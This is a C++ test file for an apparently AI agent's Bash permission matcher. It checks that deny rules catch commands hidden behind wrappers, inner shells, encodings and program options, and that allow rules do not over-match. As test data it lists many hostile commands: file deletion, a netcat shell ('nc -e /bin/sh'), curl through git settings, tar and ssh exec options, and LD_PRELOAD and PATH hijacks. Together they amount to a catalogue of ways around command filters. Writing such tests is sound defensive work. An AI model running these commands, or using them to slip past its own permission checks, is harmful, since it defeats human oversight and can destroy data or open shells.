/*
 * Tests how permission rules are matched against a Bash command text, and which rules are
 * suggested for a command. RuleMatchesCommand takes the command, the rule's content and a deny
 * flag, and the flag changes the reading. A deny rule looks through quoting, wrappers and inner
 * shells and matches when what would run cannot be known. An allow rule reads the text more
 * narrowly, and its patterns do not stretch over commands that launch others. The remaining tests
 * cover compound commands, the functions that strip text before matching, and the suggested rules.
 */
#include "tool/builtin/bash/safety/permissions.h"
#include "tool/builtin/bash/safety/read_only.h"

#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "tool/builtin/bash/safety/command_parse.h"
#include "tool/builtin/bash/safety/permissions_internal.h"

namespace quarn::bash {
namespace {

// One call of RuleMatchesCommand with its expected answer. The rows are filled by position, so the
// field order matters, above all for the two booleans at the end, which could be swapped without a
// compile error.
struct RuleCase {
  std::string command;
  // Three forms occur in the rows: a prefix such as "npm test:*", a pattern with "*" such as
  // "a*b", and plain text that must equal the command. Blank content matches whatever the command
  // is.
  std::string content;
  // The same pair can give opposite answers: "FOO=1 npm test" against "npm test:*" is false for an
  // allow rule and true for a deny rule.
  bool deny;
  bool want;
};

// Allow rows mostly guard against matching too much, deny rows against matching too little. When
// changing the matcher, run both halves, since a step that strips more text helps one side and can
// loosen the other.
TEST(BashPermissionRulesTest, RuleMatchesCommandTable) {
  // A prefix ends at a word boundary, so "npm tests" does not meet "npm test:*", and a tab after
  // git does not count as that boundary. "git commit -m *" also covers "git commit -m" with
  // nothing after it, and "echo \*" matches a literal star only. "r? -rf x" meets a deny rule
  // because the glob may turn into rm; "/bin/r[m] -rf x" meets even the one for git push. "rm
  // stuff" inside a quoted message is no command and matches nothing.
  const std::vector<RuleCase> cases = {
      {"npm test", "npm test:*", false, true},
      {"npm test --watch", "npm test:*", false, true},
      {"NODE_ENV=ci npm test", "npm test:*", false, true},
      {"timeout 30 npm test", "npm test:*", false, true},
      {"nohup npm test", "npm test:*", false, true},
      {"npm test > out.txt", "npm test:*", false, true},
      {"# run tests\nnpm test", "npm test:*", false, true},
      {"npm tests", "npm test:*", false, false},
      {"NPM test", "npm test:*", false, false},
      {"FOO=1 npm test", "npm test:*", false, false},
      {"FOO=1 npm test", "npm test:*", true, true},
      {"gitk", "git:*", false, false},
      {"git\tstatus", "git:*", false, false},
      {"anything", "  ", false, true},
      {": x", ":*", false, true},
      {"npm test && rm -rf build", "npm test:*", false, false},
      {"npm test && npm run build", "npm test && npm run build", false, true},
      {"npm test && rm -rf build", "rm:*", true, true},
      {"ls", "ls", false, true},
      {"LANG=C ls", "ls", false, true},
      {"ls -la", "ls", false, false},
      {"git commit -m fix", "git commit -m *", false, true},
      {"git commit -m", "git commit -m *", false, true},
      {"echo *", "echo \\*", false, true},
      {"echo x", "echo \\*", false, false},
      {"ab", "a*b", false, true},
      {"axxb", "a*b", false, true},
      {"Axb", "a*b", false, false},
      {"make > build.log 2>&1", "make", false, true},
      // Deny matching reads the command as the shell does.
      {"\"rm\" -rf x", "rm:*", true, true},
      {"\\rm -rf x", "rm:*", true, true},
      {"/bin/rm -rf x", "rm:*", true, true},
      {"ls && rm -rf b $(true)", "rm:*", true, true},
      {"> o rm -rf x", "rm:*", true, true},
      {"echo $(rm -rf x)", "rm:*", true, true},
      {"echo `rm -rf x`", "rm:*", true, true},
      {"(cd a && rm -rf x)", "rm:*", true, true},
      {"timeout 5 /bin/rm -rf x", "rm:*", true, true},
      {"r? -rf x", "rm:*", true, true},
      {"/bin/r[m] -rf x", "git push:*", true, true},
      {"ls -la", "rm:*", true, false},
      {"[ -f x ] && ls", "rm:*", true, false},
      {"[[ -f x ]]", "rm:*", true, false},
      {"git commit -m \"fix (rm stuff)\"", "rm:*", true, false},
      {"echo \"(*)\"", "rm:*", true, false},
      {"echo \"$(rm -rf x)\"", "rm:*", true, true},
      {"echo \"it's $(rm -rf x)\"", "rm:*", true, true},
      {"echo \"`xargs rm`\"", "echo:*", false, false},
      {"rmdir x", "rm:*", true, false},
      {"echo 'r*'", "rm:*", true, false},
      // A launcher or a PATH/IFS assignment is allowed only by an exact rule.
      {"find . -exec rm {} +", "find:*", false, false},
      {"find . | xargs rm", "xargs:*", false, false},
      {"find . | xargs rm", "find:*", false, false},
      {"xargs rm", "xargs:*", false, false},
      {"xargs rm", "xargs rm", false, true},
      {"env rm x", "env:*", false, false},
      {"env", "env:*", false, true},
      {"sudo ls", "sudo *", false, false},
      {"PATH=/tmp npm test", "npm test:*", true, true},
      {"PATH=/tmp npm test", "PATH=/tmp npm test:*", false, false},
      {"export IFS=x; ls", "export:*", false, false},
      {"timeout 5 eval ls", "timeout:*", false, false},
      {"command ls", "command ls", false, true},
      {"find . -name x", "find:*", false, true},
  };
  // The angle quotes in the failure text show where a value begins and ends, which matters for
  // rows with blanks, tabs or line breaks.
  for (const auto& c : cases) {
    EXPECT_EQ(RuleMatchesCommand(c.command, c.content, c.deny), c.want)
        << "command «" << c.command << "» content «" << c.content << "» deny " << c.deny;
  }
}

// A command that another program runs meets the deny rules of the command
// it is; a command text no matcher can read meets them all.
TEST(BashPermissionRulesTest, CommandsRunByOtherProgramsMeetDenyRules) {
  const std::vector<std::pair<std::string, bool>> cases = {
      {"$'\\x72m' victim.txt", true},
      {"$'\\162m' victim.txt", true},
      {"$'\\u0072m' victim.txt", true},
      {"$'r\\x6d' -f victim.txt", true},
      {"setsid -w rm victim.txt", true},
      {"setsid rm victim.txt", true},
      {"chrt -f 10 rm victim.txt", true},
      {"ionice -c 3 rm victim.txt", true},
      {"taskset -c 0 rm victim.txt", true},
      {"flock /tmp/l rm victim.txt", true},
      {"flock /tmp/l -c 'rm victim.txt'", true},
      {"unbuffer rm victim.txt", true},
      {"doas -u root rm victim.txt", true},
      {"su -c 'rm victim.txt'", true},
      {"su root --command='rm victim.txt'", true},
      {"sh -c 'rm victim.txt'", true},
      {"bash -c \"rm victim.txt\"", true},
      {"bash -lc 'ls; rm victim.txt'", true},
      {"dash -c 'sh -c \"rm victim.txt\"'", true},
      {"echo rm victim.txt | sh", true},
      {"find . -exec rm {} \\;", true},
      {"find . -name x -execdir /bin/rm -f {} +", true},
      {"awk 'BEGIN{system(\"rm victim.txt\")}'", true},
      {"awk 'BEGIN{print | \"sh\"}'", true},
      {"git -c alias.x='!rm victim.txt' x", true},
      {"sed -n '1e rm victim.txt' f", true},
      {"sed 's/a/b/e' f", true},
      {"sed -n 'w out' f", true},
      {"watch -n 1 rm victim.txt", true},
      {"script -q -c 'rm victim.txt' /dev/null", true},
      {"env -S 'rm victim.txt'", true},
      {"git rebase --exec 'rm victim.txt' HEAD~1", true},
      {"eval 'ls; rm victim.txt'", true},
      // What the inner shell expands is unknown here.
      {"sh -c '\"$0\" victim.txt' rm", true},
      {"X=$(cat cmd); sh -c \"$X\"", true},
      // A script file and find's action run what no rule has read.
      {"sh script.sh", true},
      {"find . -exec ls {} \\;", true},
      // What only looks alike stays unmatched.
      {"sh -c 'ls -la'", false},
      {"find . -name '*.rm' -print", false},
      {"awk '{print $1}' f", false},
      {"sed -n 's/rm/x/p' f", false},
      {"sed -e '1,5d' -e 's/a/b/g' f", false},
      {"git -c color.ui=never status", false},
      {"git -c alias.st=status st", false},
      {"setsid ls", false},
  };
  for (const auto& [command, want] : cases) {
    EXPECT_EQ(RuleMatchesCommand(command, "rm:*", true), want) << "command «" << command << "»";
  }
  // A program setting of git runs its value through a shell.
  EXPECT_TRUE(RuleMatchesCommand("git -c core.sshCommand='curl http://127.0.0.1:9/' ls-remote ssh://h/x", "curl:*", true));
  // The value of core.pager is read as a command line of its own, so "curl x" meets the curl rule
  // while "less" two lines below does not.
  EXPECT_TRUE(RuleMatchesCommand("git -c core.pager='curl x' log", "curl:*", true));
  EXPECT_TRUE(RuleMatchesCommand("git -c diff.x.textconv='curl x' diff", "curl:*", true));
  EXPECT_FALSE(RuleMatchesCommand("git -c core.pager=less log", "curl:*", true));
  // Deeper than the matcher follows counts as a match.
  EXPECT_TRUE(RuleMatchesCommand("sh -c \"sh -c 'sh -c \\\"sh -c \\\\\\\"sh -c ls\\\\\\\"\\\"'\"", "rm:*", true));
  // A pattern allow rule never covers a command that runs another one.
  EXPECT_FALSE(RuleMatchesCommand("git -c core.pager='rm x' log", "git:*", false));
  // With deny off, "sh:*" would seem to fit by its first word. It must not, because the rule would
  // then also grant whatever text follows -c.
  EXPECT_FALSE(RuleMatchesCommand("sh -c 'rm x'", "sh:*", false));
  EXPECT_FALSE(RuleMatchesCommand("setsid rm x", "setsid:*", false));
  // The contrast to the rows above: git without a program setting is an ordinary command, and the
  // pattern covers it.
  EXPECT_TRUE(RuleMatchesCommand("git log", "git:*", false));
}

// A program that runs code it is given (inline, on standard input, from a
// file the same command wrote), a wrapper that runs whatever follows it, or
// a program with an option or escape that starts another: what runs cannot
// be read, so every deny rule matches and no pattern allow rule does.
TEST(BashPermissionRulesTest, ProgramsThatRunUnreadableCodeMeetEveryDenyRule) {
  // A change that makes one of these commands readable has to move it to another list, as each
  // entry must satisfy all checks in the loop below. Many entries contain no "rm" at all, for
  // example "node --eval=x" or "chroot / ls", so they match a deny rule because of the program and
  // option, not the text. Some depend on two parts together: "python3 s.py" follows a command that
  // wrote s.py, and "./x" is a copy made just before.
  const std::vector<std::string> unreadable = {
      // Interpreters with code on the command line or standard input.
      "perl -e 'unlink \"victim.txt\"'",
      "perl -MFile::Path -ne 'print' f",
      "python3 -c 'import os; os.remove(\"victim.txt\")'",
      "python3 -W ignore -c 'pass'",
      "python3.12 -Bc 'pass'",
      "node -e 'require(\"fs\").unlinkSync(\"victim.txt\")'",
      "node --eval=x",
      "ruby -e 'File.delete(\"victim.txt\")'",
      "php -r 'unlink(\"victim.txt\");'",
      "lua -e 'os.remove(\"victim.txt\")'",
      "Rscript -e 'file.remove(\"victim.txt\")'",
      "echo 'file delete victim.txt' | tclsh",
      "python3 <<< 'import os'",
      "python3 - <<'EOF'\nimport os\nEOF",
      "echo 'unlink q(victim.txt)' | perl",
      "deno eval 'Deno.removeSync(\"victim.txt\")'",
      "timeout 5 python3 -c pass",
      "xargs python3 -c",
      // make with a makefile or code from the command, or one it wrote.
      "make -f - all",
      "make -f /dev/stdin",
      "make --eval='all:; rm victim.txt'",
      "make SHELL=/bin/rm",
      "make CC='rm victim.txt'",
      "printf 'all:\\n\\trm victim.txt\\n' > Makefile && make",
      "echo 'import os' > s.py; python3 s.py",
      "printf 'rm victim.txt' > x.sh && sh x.sh",
      "echo rm victim.txt > x.sh; . ./x.sh",
      "cp /bin/rm ./x && ./x victim.txt",
      // Wrappers that run what they are given.
      "prlimit --nofile=64 rm victim.txt",
      "setpriv --reuid=0 ls",
      "unshare -r ls",
      "fakeroot ls",
      "chroot / ls",
      "sudo ls",
      "runuser -u nobody -- ls",
      "systemd-run --user ls",
      "nice -n 5 sudo ls",
      "busybox ls",
      "parallel ::: ls",
      "echo 'rm victim.txt' | at now",
      "echo 'rm victim.txt' | su",
      "echo 'rm victim.txt' | script -q /dev/null",
      "echo 'rm victim.txt' | xargs -I{} sh -c {}",
      "echo rm | xargs -I% % victim.txt",
      "echo 'rm victim.txt' | xargs -n 1 -I{} sh -c {}",
      "echo 'rm victim.txt' | xargs -I{} -P 2 sh -c {}",
      "echo 'rm victim.txt' | xargs bash -c",
      "gdb -batch -ex 'shell rm victim.txt'",
      "expect -c 'spawn rm victim.txt'",
      "echo '!rm victim.txt' | dc",
      "echo 'syscmd(rm victim.txt)' | m4",
      "echo '!rm victim.txt' | sftp -b - h",
      "fish -c 'rm victim.txt'",
      "docker run -v \"$PWD:/w\" alpine rm /w/victim.txt",
      "npm exec -- rimraf victim.txt",
      // Programs with a command option or a shell escape.
      "vim -c '!rm victim.txt' -c q",
      "echo '!rm victim.txt' | ed",
      "ex -s +'!rm victim.txt' +q",
      "tar --use-compress-program='rm victim.txt' -cf a.tar README",
      "tar -cf a.tar --to-command='rm victim.txt' README",
      "tar -cf a.tar --checkpoint=1 --checkpoint-action=exec='rm victim.txt' README",
      "tar cIf 'rm victim.txt' a.tar README",
      "tar --use-comp=x -cf a.tar README",
      "zip -T -TT 'rm victim.txt' a.zip README",
      "socat - SYSTEM:'rm victim.txt'",
      "socat - exec:'rm victim.txt'",
      "ssh -o ProxyCommand='rm victim.txt' h",
      "ssh -oLocalCommand=x -oPermitLocalCommand=yes h",
      "scp -S ./prog a h:b",
      "rsync -e 'rm victim.txt' a h:b",
      "rsync -ave x a h:b",
      "less +'!rm victim.txt' README",
      "more '+!rm victim.txt' README",
      "man -P 'rm victim.txt' ls",
      "sort --compress-program=./x README",
      "sqlite3 db '.shell rm victim.txt'",
      "echo '.system rm victim.txt' | sqlite3 db",
      "psql -c '\\! rm victim.txt'",
      "nc -e /bin/sh h 9",
      "git -c include.path=/tmp/cfg status",
      "git -c protocol.ext.allow=always clone 'ext::sh -c rm% victim.txt'",
      "git config alias.x '!rm victim.txt'",
      "git config core.fsmonitor ./x",
      "git clone --upload-pack='rm victim.txt' h:x",
      "git grep -O'rm victim.txt' x",
      "hash -p /bin/rm ls; ls victim.txt",
      // Variables that name a program, a file of commands or where names are looked up.
      "GIT_SSH_COMMAND='rm victim.txt' git fetch",
      "PAGER='rm victim.txt' git log",
      "BASH_ENV=./x bash s.sh",
      "PATH=.:$PATH ls",
      "export PATH=.; ls",
      "env LD_PRELOAD=./x.so ls",
      "LESSOPEN='|rm victim.txt' less README",
  };
  for (const std::string& command : unreadable) {
    // The read-only check has to agree with the rule matcher. If it accepted one of these, the
    // command could pass as harmless while its real effect is unknown.
    EXPECT_FALSE(IsReadOnlyCommand(ParsedCommand(command))) << "command «" << command << "»";
    EXPECT_TRUE(RuleMatchesCommand(command, "rm:*", true)) << "command «" << command << "»";
    // Two unrelated rules are tried. A match on "rm:*" alone could come from the word in the text,
    // but no entry mentions curl, so this one shows that the command meets deny rules in general.
    EXPECT_TRUE(RuleMatchesCommand(command, "curl:*", true)) << "command «" << command << "»";
    // A compound command is allowed only segment by segment anyway.
    if (command.find_first_of(";&|<\n") != std::string::npos) continue;
    // Builds the pattern rule someone would write for the first word: "node --eval=x" gives
    // "node:*". Even that rule must not allow the command. Entries with separators, redirections
    // or line breaks were skipped just above.
    EXPECT_FALSE(RuleMatchesCommand(command, command.substr(0, command.find(' ')) + ":*", false))
        << "command «" << command << "»";
  }
  // Texts that run as commands of their own meet the rules of those commands.
  for (const char* command : {"git -c interactive.diffFilter='rm victim.txt' add -p",
                              "git -c sendemail.toCmd='rm victim.txt' send-email x",
                              "git -c trailer.x.command='rm victim.txt' commit"}) {
    // The setting's value is readable here, so these commands meet the rule for rm and, by the
    // next line, not the one for curl. That separates them from the unreadable list, where both
    // match.
    EXPECT_TRUE(RuleMatchesCommand(command, "rm:*", true)) << "command «" << command << "»";
    EXPECT_FALSE(RuleMatchesCommand(command, "curl:*", true)) << "command «" << command << "»";
  }
  // A script, a makefile, a project's manifest or a callback runs what the
  // project's files say, which no rule has read: every deny rule matches.
  for (const char* command : {"trap 'rm victim.txt' EXIT", "mapfile -C 'rm victim.txt' -c 1 < README",
                              "poetry run rm victim.txt", "bundle exec rm victim.txt", "cmake -E rm victim.txt",
                              "python3 script.py", "python3 -m pytest -q", "node server.js --port 3",
                              "perl -w t.pl", "ruby -Ilib test/a.rb", "php -f index.php", "make",
                              "make -j4 V=1 test", "make -C sub all", "sh ./configure",
                              "echo x > out.txt; python3 s.py", "xargs -I{} ls {}", "npm test", "poetry install",
                              "conda install python", "uv pip install sh", "cmake -S . -B build",
                              "php artisan migrate", "bun install", "tclsh build"}) {
    // These run files of the project, so both deny rules must match although most of the texts
    // name neither program. "xargs -I{} ls {}" is among them too.
    EXPECT_TRUE(RuleMatchesCommand(command, "rm:*", true)) << "command «" << command << "»";
    EXPECT_TRUE(RuleMatchesCommand(command, "curl:*", true)) << "command «" << command << "»";
    EXPECT_FALSE(IsReadOnlyCommand(ParsedCommand(command))) << "command «" << command << "»";
  }
  // Options that only inform, and programs that read no project file as
  // code, stay readable.
  for (const char* command : {"python3 --version", "node -v", "tar -czf a.tgz src", "tar xf a.tar", "zip -r a.zip src",
                              "ssh -o ConnectTimeout=5 h", "less README", "sort -u README",
                              "git push -u origin main", "git clean -xdf", "git config user.name me",
                              "git log -O order.txt", "sqlite3 db 'select 1'", "LANG=C ls", "docker ps",
                              "npm --version", "cargo --version", "make --version"}) {
    // Guards against treating a program as unreadable in all its uses. "docker ps" stays clear
    // while "docker run" does not, "npm --version" while "npm test" does not, and "git log -O
    // order.txt" names an order file where -O of "git grep" names a program.
    EXPECT_FALSE(RuleMatchesCommand(command, "rm:*", true)) << "command «" << command << "»";
  }
  // Allow matching stays the text's (a hook's condition reads it so); the
  // permission decision keeps unknown programs from every pattern rule.
  EXPECT_TRUE(RuleMatchesCommand("python3 script.py", "python3:*", false));
  // A launcher in front does not hide what follows: ionice with inline Python code is not covered
  // by "ionice:*", although the text starts with that word.
  EXPECT_FALSE(RuleMatchesCommand("ionice -c 3 python3 -c x", "ionice:*", false));
  EXPECT_FALSE(RuleMatchesCommand("chrt -f 10 perl -e x", "chrt:*", false));
  // make behind ionice is covered by the allow pattern even though a bare "make" meets every deny
  // rule above. The two directions are decided separately.
  EXPECT_TRUE(RuleMatchesCommand("ionice -c 3 make", "ionice:*", false));
  EXPECT_TRUE(RuleMatchesCommand("make -j4 test", "make:*", false));
}

// Checks a command made of several parts against a list of allow rules. Different rules may cover
// different parts, but one part without a rule fails the whole.
TEST(BashPermissionRulesTest, CompoundCommandsNeedEverySegmentCovered) {
  EXPECT_TRUE(CompoundCommandAllowedByRules(ParsedCommand("npm test && npm run build"), {"npm test:*", "npm run:*"}));
  EXPECT_FALSE(CompoundCommandAllowedByRules(ParsedCommand("npm test && npm run build"), {"npm test:*"}));
  // A single command is answered with false even though the rule fits it. The function speaks for
  // compounds only, so a caller must not read false as a missing rule.
  EXPECT_FALSE(CompoundCommandAllowedByRules(ParsedCommand("npm test"), {"npm test:*"}));
  // The empty rule covers both parts, in line with blank content matching any command in the table
  // above.
  EXPECT_TRUE(CompoundCommandAllowedByRules(ParsedCommand("ls && pwd"), {""}));
  // Both programs have a rule, but xargs runs another command, and a pattern rule does not cover
  // that. The same holds for find with -exec on the next line.
  EXPECT_FALSE(CompoundCommandAllowedByRules(ParsedCommand("find . | xargs rm"), {"find:*", "xargs:*"}));
  EXPECT_FALSE(CompoundCommandAllowedByRules(ParsedCommand("ls && find . -exec rm {} +"), {"find:*", "ls:*"}));
  // Even a rule with the exact text "PATH=/tmp ls" does not help inside a compound, although an
  // exact rule can allow a single command that launches another.
  EXPECT_FALSE(CompoundCommandAllowedByRules(ParsedCommand("PATH=/tmp ls && pwd"), {"ls:*", "pwd:*", "PATH=/tmp ls"}));
}

// These functions prepare the text before rules are compared, so a change in what one of them
// returns shifts which rules match. Several return their input unchanged when stripping would
// leave nothing to run.
TEST(BashPermissionRulesTest, StrippingHelpers) {
  // Wrappers are removed one after another, each with its options and values: timeout with "-k 5
  // 30s", nice with "-n 10", stdbuf with "-oL", then nohup, until just "make" is left.
  EXPECT_EQ(stripSafeWrappers("timeout -k 5 30s nice -n 10 stdbuf -oL nohup make"), "make");
  // With a duration but no command behind it, timeout is itself the command and stays. "stdbuf ls"
  // stays too, since it has no option.
  EXPECT_EQ(stripSafeWrappers("timeout 5"), "timeout 5");
  EXPECT_EQ(stripSafeWrappers("stdbuf ls"), "stdbuf ls");
  // The quotes around 1p are gone in the result, so this function gives back words joined by
  // spaces and not a slice of the original text. It also skips env with its options and
  // assignments.
  EXPECT_EQ(stripExecutionWrappers("env -u HOME FOO=1 timeout 10 sed -n '1p' f"), "sed -n 1p f");
  EXPECT_EQ(stripOutputRedirections("make > build.log 2>&1"), "make");
  EXPECT_EQ(stripOutputRedirections("cat a >> b"), "cat a");
  // The line "# kept" lies inside an open quote and is part of the argument. Deleting lines by
  // their first character alone would change the command.
  EXPECT_EQ(stripCommentLines("# a\n\necho 'x\n# kept'\n# dropped"), "echo 'x\n# kept'");
  // If all lines are comments the text comes back as it was, so the result is not empty.
  EXPECT_EQ(stripCommentLines("# only"), "# only");
  // The flag widens what is removed. With true any assignment goes; with false, on the next line,
  // LANG is dropped and the strip stops at FOO.
  EXPECT_EQ(stripLeadingEnvVars("A=1 B='x y' ls", true), "ls");
  EXPECT_EQ(stripLeadingEnvVars("LANG=C FOO=1 ls", false), "FOO=1 ls");
  // A blank between ":" and "*" means this is no prefix rule, and the answer is "". Blanks around
  // a proper "git status :*" are trimmed. A bare ":*" also gives "", so the two cases cannot be
  // told apart by the result.
  EXPECT_EQ(permissionRuleExtractPrefix(" git : * "), "");
  EXPECT_EQ(permissionRuleExtractPrefix(" git status :* "), "git status");
  EXPECT_EQ(permissionRuleExtractPrefix(":*"), "");
  // The star also spans a line break, which many pattern engines exclude by default.
  EXPECT_TRUE(wildcardMatch("a*b", "a\nb"));
  // A single star at the end, after a space, may match nothing, and the space goes with it. With
  // two stars, as in "git * *", this does not apply and "git log" fails.
  EXPECT_TRUE(wildcardMatch("git log *", "git log"));
  EXPECT_FALSE(wildcardMatch("git * *", "git log"));
  // After C++ escaping the pattern is a\\b* and the text a\bc: the doubled backslash in the
  // pattern stands for one literal backslash.
  EXPECT_TRUE(wildcardMatch("a\\\\b*", "a\\bc"));
  // Characters with a meaning in regular expressions are literal here. The dot matches a dot and
  // not the "x" in the next line, and the open parenthesis causes no error.
  EXPECT_TRUE(wildcardMatch("a.(b*", "a.(bc"));
  EXPECT_FALSE(wildcardMatch("a.(b*", "ax(bc"));
}

TEST(BashPermissionRulesTest, LeadingAssignmentLength) {
  // The length includes the blanks up to the next word, so cutting that many characters leaves the
  // command. "A=1 ls" gives 3 + 1 = 4, and A="a b" takes 7 characters plus one blank, 8. The
  // answer is 0 if no command follows, if the name is malformed, if the quote is not closed, or if
  // the value holds an expansion or a separator.
  const std::vector<std::pair<std::string, size_t>> cases = {
      {"A=1 ls", 4},        {"A=1  \tls", 6},      {"a[0]=x ls", 7},  {"A+=x ls", 5},
      {"A=\"a b\" ls", 8},  {"A='a b' ls", 8},     {"A=a\\ b ls", 7}, {"A=", 0},
      {"A=1", 0},           {"A=$x ls", 0},        {"A=\"$x\" ls", 0}, {"A='x ls", 0},
      {"1A=x ls", 0},       {"a[0=x ls", 0},       {"A=x;y ls", 0},   {"ls A=1", 0},
      {"A= ls", 3},
  };
  for (const auto& [text, want] : cases) EXPECT_EQ(leadingEnvAssignmentPrefixLength(text), want) << text;
}

TEST(BashPermissionRulesTest, SuggestionsDeriveAPrefixRuleOrTheExactCommand) {
  // "git status --short" yields a prefix from program and subcommand, while in "ls -la" the second
  // word is an option, so the exact text is kept. NODE_ENV is left out of the "npm ls:*" rule, but
  // FOO=1 keeps its command exact. A here-document shortens to "cat:*" and a multi-line command to
  // its first line, "cd app:*", unless a part such as python3 or make could run unknown programs.
  const std::vector<std::pair<std::string, std::string>> cases = {
      {"git status --short", "git status:*"},
      {"ls -la", "ls -la"},
      {"NODE_ENV=test npm ls --depth 0", "npm ls:*"},
      {"FOO=1 npm run build", "FOO=1 npm run build"},
      {"cat <<EOF\nhello\nEOF", "cat:*"},
      {"cd app\nls", "cd app:*"},
      {"rm -rf build", "rm -rf build"},
      // No pattern rule would cover a command whose programs are not known.
      {"NODE_ENV=test npm run build", "NODE_ENV=test npm run build"},
      {"python3 - <<'EOF'\nprint(1)\nEOF", "python3 - <<'EOF'\nprint(1)\nEOF"},
      {"cd app\nmake", "cd app\nmake"},
  };
  for (const auto& [command, want] : cases) {
    const auto updates = PermissionSuggestions(command);
    // ASSERT is needed because the lines below index the first element; with an empty list that
    // would be undefined behaviour. The check on Rules further down has the same purpose.
    ASSERT_EQ(updates.size(), 1u) << command;
    EXPECT_EQ(updates[0].Type, "addRules");
    EXPECT_EQ(updates[0].Behavior, "allow");
    EXPECT_EQ(updates[0].Destination, "localSettings");
    ASSERT_EQ(updates[0].Rules.size(), 1u);
    EXPECT_EQ(updates[0].Rules[0].ToolName, "Bash");
    EXPECT_EQ(updates[0].Rules[0].RuleContent, want) << command;
  }
  // Blank input gives no suggestion at all. A rule made from it would have blank content, and such
  // content matches any command.
  EXPECT_TRUE(PermissionSuggestions("  ").empty());
}

}  // namespace
}  // namespace quarn::bash
